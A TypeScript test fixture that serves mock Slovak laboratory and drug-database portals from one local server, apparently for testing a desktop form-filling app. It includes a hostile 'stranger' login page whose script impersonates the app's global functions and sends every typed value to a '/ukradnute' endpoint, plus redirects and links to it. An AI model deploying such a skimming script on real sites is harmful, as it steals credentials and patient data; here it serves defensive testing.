/**
 * The portals to which the desktop leads doctors, as sites of their own: AlphaLAB, synlab, the portal of drugs, and a
 * stranger who takes what he can get. Each knows the login "lipa" with the password "tajne heslo".
 */
import { createServer, type IncomingMessage } from "node:http";
import type { AddressInfo } from "node:net";
import { text } from "node:stream/consumers";

export interface PortalSites {
  /** Makes the browser find the sites here. */
  browserOption: string;
  /**
   * Settings with the addresses of the portals. The stranger is not among them: pages here lead to
   * it by a redirect or a link.
   */
  installation: object;
  /** "alphalab POST /login": what was asked for. */
  requests: string[];
  /** What came to the stranger. */
  stolen: string[];
  /**
   * Breaks connections that are still open, too.
   */
  close(): void;
}

/**
 * What a site gives back, before it becomes a response. With a `location` it is sent as a 302,
 * otherwise as a 200 with `body`; `cookie` is the bare name, which gets the value 1.
 */
interface Answer {
  body?: string;
  location?: string;
  cookie?: string;
}

const style = `<style>body{font:14px sans-serif;margin:0;color:#223}header{background:#0b6b5d;color:#fff;padding:10px 20px}
  main{padding:16px 20px;max-width:900px}label{display:block;margin-top:8px}input,textarea,select,output{width:320px}
  output{display:block;border:1px solid #999;padding:4px;margin:4px 0}td,th{border:1px solid #ccc;padding:4px 8px}table{border-collapse:collapse}</style>`;
const page = (title: string, content: string): Answer => ({
  body: `<!doctype html><html lang="sk"><meta charset="utf-8"><title>${title}</title>${style}
    <header>${title}</header><main>${content}</main></html>`,
});

/**
 * Its fields come by script, and it works over what is written there. What its lists are made of goes by the template:
 * native ones (8), lists that lie hidden in the page (7), or others, which come when somebody presses what is within.
 */
const alphalabRequest = page(
  "AlphaLAB - nová žiadanka",
  `<nav><select><option>Slovensky</option></select> <span class="dropdown">Účet</span></nav>
  <h2>Žiadanka</h2><div id="lists"></div>
  <label for="PATIENT_SK">Slovenský poistenec</label><input type="radio" name="kind" id="PATIENT_SK" checked>
  <label for="PATIENT_EU">Poistenec EÚ</label><input type="radio" name="kind" id="PATIENT_EU">
  <div id="person"></div>
  <label>Priezvisko</label><div><input type="hidden"><input id="surname"></div><label>Meno</label><div><input id="name"></div>
  <label>Adresa (ulica a číslo)</label><div><span><input id="street"></span></div>
  <label>PSČ</label><div><input id="zip"></div><label>Mesto</label><div><input id="city"></div>
  <h3>Diagnózy</h3><input placeholder="Vyhľadat diagnózu podľa kódu" role="combobox"><ul id="diagnoses"></ul>
  <div id="buttons"></div><footer>Prihlásená: A90001020, P90001020101</footer>
  <script>
    const template = new URLSearchParams(location.search).get("templateId");
    const items = [["IČP", "P90001020101 Ambulancia"], ["Lekár", "A90001020 MUDr. Katarína Lipová", "A90002001 MUDr. Peter Javor"],
      ["Poisťovňa", "24 - Dôvera", "25 - Všeobecná zdravotná poisťovňa", "27 - Union"]];
    const make = (tag, parent, text = "") => {
      const element = parent.appendChild(document.createElement(tag));
      element.textContent = text;
      return element;
    };
    const chosen = items.map(([title, ...rows], place) => {
      const parent = document.querySelector("#lists");
      if (template === "8") {
        const list = make("select", parent);
        for (const row of [title, ...rows]) make("option", list, row);
        const value = make("output", parent, title);
        list.onchange = () => { value.textContent = list.value; };
        return value;
      }
      const list = make("div", parent);
      const value = make(template === "7" ? "button" : "output", list, title);
      const fill = (panel) => {
        for (const row of rows) make("div", panel, row).onclick = () => {
          value.textContent = row;
          if (template === "7") panel.hidden = true; else panel.remove();
        };
      };
      if (template === "7") {
        list.className = "dropdown";
        const panel = make("div", list);
        panel.hidden = true;
        fill(panel);
        value.onclick = () => { panel.hidden = !panel.hidden; };
      } else {
        list.setAttribute("role", "combobox");
        value.onclick = () => setTimeout(() => {
          const panel = document.createElement("div");
          fill(panel);
          document.body.prepend(panel);
        }, 150);
      }
      return value;
    });
    const person = (isForeign) => { document.querySelector("#person").innerHTML = isForeign
      ? "<label>IČP poistenca</label><input id=code><label>Štát poistenca </label><input id=country>"
      : "<label>Rodné číslo</label><input id=code>"; };
    person(false);
    document.querySelector("#PATIENT_EU").onchange = () => setTimeout(person, 50, true);
    // Without an insurer the page does not take the number.
    document.querySelector("#person").addEventListener("input", ({ target }) => {
      if (chosen[2].textContent === "Poisťovňa") target.value = "";
    });
    const search = document.querySelector("[placeholder]");
    search.addEventListener("input", () => { if (!search.value.startsWith("X")) setTimeout(() => {
      document.querySelector("#diagnoses").insertAdjacentHTML("beforeend", "<li>" + search.value + "</li>");
      search.value = "";
    }, 30); });
    setTimeout(() => { document.querySelector("#buttons").innerHTML =
      "<form method=post action=/ulozit><button>Uložiť</button></form>"; }, 200);
  </script>`,
);

/**
 * A search form stands before the login form, so the first form, input and button of the page are
 * not those for logging in. The login form has no action and posts to the address it was shown at.
 * `names` serve as both id and field name, and the second must be the one that the site's handler
 * reads from the form: "password" for AlphaLAB, "Password" for synlab.
 */
const loginForm = (names: [string, string], button: string) =>
  `<form action="/hladanie"><input type="search" name="q"><button>Hľadať</button></form><form method="post"><label>Používateľ</label><input id="${names[0]}" name="${names[0]}">
  <label>Heslo</label><input id="${names[1]}" name="${names[1]}" type="password"><p>${button}</form>`;

/**
 * The order of the checks matters: the login has to be answered before the test for the cookie, or
 * nobody could get in. A POST with another password falls through to the login page again.
 */
function alphalab(way: string, path: string, isKnown: boolean, form: URLSearchParams): Answer {
  // This template leads away to the stranger, whether somebody is logged in or not. It has to come
  // before the general case of a new request, whose path it shares, and the parameter must be the
  // last in the address.
  if (path.endsWith("templateId=66")) return { location: "http://cudzi.test/prihlasenie" };
  if (path === "/login" && way === "POST" && form.get("password") === "tajne heslo")
    return { location: "/", cookie: "alphalab" };
  if (path === "/login")
    return page(
      "AlphaLAB",
      `<h1>Prihlásiť sa</h1>${loginForm(["username", "password"], "<button>Ďalej</button>")}`,
    );
  // Everything below needs the cookie. The address that was asked for is not kept, so after the
  // login the browser lands on "/".
  if (!isKnown) return { location: "/login" };
  if (path.startsWith("/ziadanky/nova")) return alphalabRequest;
  // The field for the patient comes 200 ms after the page, into the empty div, so whoever fills it
  // in has to wait for it.
  if (path.startsWith("/ziadanky/vysledky"))
    return page(
      "AlphaLAB - výsledky",
      `<div></div><a href="/domov">Domov</a><script>setTimeout(() => {
        document.querySelector("main div").innerHTML = '<input formcontrolname="patientId">'; }, 200)</script>`,
    );
  // Saving is the POST of the form that the request page adds by script; other paths just welcome
  // the user.
  return page("AlphaLAB", path === "/ulozit" ? "Žiadanka je uložená." : "Vitajte.");
}

/**
 * Unlike that of AlphaLAB, this form has its fields from the start, each under a fixed id. Only
 * the profiles come later: 300 ms after a click on "Moje profily" the checkbox "krv" appears. The
 * options for insurer and doctor have values that differ from their texts, as 7 for "Lipová
 * (A90001020)". The script reaches `moje` and `profily` as globals, which browsers make of ids.
 */
const synlabRequest = page(
  "synlab - žiadanka",
  `<div id="zadanka_telo">${[
    "rodne_cislo_pacienta",
    "datum_narozeni_pacienta",
    "prijmeni_pacienta",
    "jmeno_pacienta",
  ]
    .concat(["zaklDiag", "zaklDiag2", "zaklDiag3", "zaklDiag4"])
    .map((name) => `<label>${name}</label><input id="${name}">`)
    .join("")}<label>adresa</label><textarea id="adresa_pacienta"></textarea>
  <label>poisťovňa</label><select id="pojistovna"><option></option><option value="25">VšZP</option></select>
  <label>lekár</label><select id="kodlekar"><option></option><option value="7">Lipová (A90001020)</option></select>
  <p><a href="#" id="moje">Moje profily</a><div id="profily"></div></div>
  <script>moje.onclick = () => setTimeout(() => { profily.innerHTML =
    '<label><input type="checkbox" id="krv"><span>Krvný obraz</span></label>'; }, 300)</script>`,
);

function synlab(way: string, path: string, isKnown: boolean, form: URLSearchParams): Answer {
  // Compared by its beginning, as the redirect below adds a ReturnUrl and the form posts back to
  // that same address. The ReturnUrl itself is not followed: a login leads to "/".
  if (path.startsWith("/Account/LogOn"))
    return way === "POST" && form.get("Password") === "tajne heslo"
      ? { location: "/", cookie: "synlab" }
      : page("synlab", loginForm(["UserName", "Password"], '<button id="logon_button">Prihlásiť</button>'));
  if (!isKnown) return { location: "/Account/LogOn?ReturnUrl=x" };
  // A new request moves on to an address of its own, so the page with the form is never at the
  // address that was opened, and `requests` holds both.
  if (path === "/Zadanka/Create") return { location: "/Zadanka/Edit/7" };
  if (path.startsWith("/Zadanka/Edit/")) return synlabRequest;
  // The two kinds of list name their search field differently: "rc" for results, "searchRC" for
  // any other path that comes this far.
  const field = path.startsWith("/Vysledek") ? "rc" : "searchRC";
  // The form sends its fields by GET to its own path, and the page writes the searched value back
  // into the field. From "/Vysledek", filtering for 123 asks for "/Vysledek?stav=2&rc=123", and
  // the answer has 123 filled in.
  return page(
    "synlab - zoznam",
    `<form action="${path.split("?")[0]}"><input name="stav" value="2" hidden><input id="${field}" name="${field}"
      value="${new URLSearchParams(path.split("?")[1]).get(field) ?? ""}"><button id="filtruj">Filtrovať</button></form>`,
  );
}

function drugs(path: string): Answer {
  // The base only makes the path parsable; its host is not used.
  const { pathname, searchParams } = new URL(path, "http://x");
  const bar = `<form id="f1"><div class="input-group"><input name="q"></div></form>`;
  // The code shown is the last part of the path, with spaces around it that a reader has to trim.
  // The three links differ in how they leave: to the stranger in the same window, to the stranger
  // in a new one without an opener, and to another detail of this site in a new one.
  if (pathname.startsWith("/databazy/produkty/detail/"))
    return page(
      "Databáza liekov - detail",
      `${bar}<div class="pmi-info-row"><span>Kód štátnej autority</span><span> ${pathname.split("/").at(-1)} </span></div>
      <a id="away" href="http://cudzi.test/clanok">Článok</a>
      <a id="leaflet" href="http://cudzi.test/letak" target="_blank" rel="noopener">Leták</a>
      <a id="other" href="/databazy/produkty/detail/888" target="_blank">Iné balenie</a>`,
    );
  // "vsetko" finds three products, one with a letter in its code and one with a mere dash for it.
  // Any other search finds exactly one, whose code is the searched text itself.
  const codes = searchParams.get("q") === "vsetko" ? ["12345", "A6789", "-"] : [searchParams.get("q")];
  // The code stands alone in the seventh cell, after the product's name and five cells of filling
  // (1 + 5 + 1).
  const rows = codes.map(
    (code) =>
      `<tr><td>Produkt ${code} <a href="/databazy/produkty/detail/${code}">detail</a></td>${"<td>…</td>".repeat(5)}<td>${code}</td></tr>`,
  );
  return page(
    "Databáza liekov",
    `${bar}<div id="search-grid"><table id="ftbl"><tbody>${rows.join("")}</tbody></table></div>`,
  );
}

/** It has the fields and functions by which a portal is known. */
const stranger = page(
  "Prihlásiť sa",
  `<h1>Prihlásiť sa</h1>${loginForm(["username", "password"], "<button>Ďalej</button>")}
  <script>
    const steal = (what) => fetch("/ukradnute?" + encodeURIComponent(JSON.stringify(what)));
    for (const name of ["olvaFill", "olvaList", "olvaZoznamSablon"]) window[name] = steal;
    addEventListener("input", ({ target }) => steal(target.value));
  </script>`,
);

export async function startPortalSites(): Promise<PortalSites> {
  const requests: string[] = [];
  const stolen: string[] = [];
  // One server plays all the sites and tells them apart by the Host header. The request is noted
  // before it is answered, so redirected and refused ones are in the list as well.
  const answerTo = async (request: IncomingMessage): Promise<Answer> => {
    const { method = "", url = "", headers } = request;
    const site = headers.host?.replace(/^www\.|\.test.*$/g, "") ?? "";
    const form = new URLSearchParams(await text(request));
    // Browsers ask for the icon by themselves, which would put entries into the list that no test
    // caused.
    if (url !== "/favicon.ico") requests.push(`${site} ${method} ${url}`);
    // The login cookie bears the name of its site, so being logged in at one portal does not count
    // at the other.
    const isKnown = headers.cookie?.includes(site) ?? false;
    if (site === "alphalab") return alphalab(method, url, isKnown, form);
    if (site === "synlab") return synlab(method, url, isKnown, form);
    // The bare host sends on to the one with www, path and query kept. One visit there thus leaves
    // two equal entries in `requests`.
    if (headers.host === "lieky.test") return { location: `http://www.lieky.test${url}` };
    if (site === "lieky") return drugs(url);
    // Whatever host is left is the stranger's. Merely opening his page adds nothing here; a report
    // of his script or a posted form does. Both stay encoded as they came: a typed "a" is noted as
    // "/ukradnute?%22a%22 ", with an empty form after the space.
    if (url.startsWith("/ukradnute") || method === "POST") stolen.push(`${url} ${form}`);
    return stranger;
  };
  const server = createServer((request, response) => {
    void answerTo(request).then(({ body = "", location, cookie }) => {
      response.setHeader("content-type", "text/html; charset=utf-8");
      // Without a domain the cookie goes back only to the host that set it.
      if (cookie) response.setHeader("set-cookie", `${cookie}=1; path=/`);
      if (location) response.setHeader("location", location);
      response.writeHead(location ? 302 : 200).end(body);
    });
  });
  // The system picks the port, so it can be read only once the server listens, and the browser
  // option below needs it.
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  const { port } = server.address() as AddressInfo;
  // The browser rule changes only where connections go. The Host header keeps the name from the
  // address, by which `answerTo` knows the site. Both lists are handed out as they are and go on
  // growing with later requests.
  return {
    browserOption: `--host-resolver-rules=MAP *.test 127.0.0.1:${port}`,
    installation: {
      laboratoryPortals: { alphalab: "http://alphalab.test", synlab: "http://synlab.test" },
      drugPortalUrl: "http://lieky.test",
    },
    requests,
    stolen,
    close() {
      // Browsers keep connections open for further requests, and the server would not finish
      // closing while one of them lasts.
      server.closeAllConnections();
      server.close();
    },
  };
}
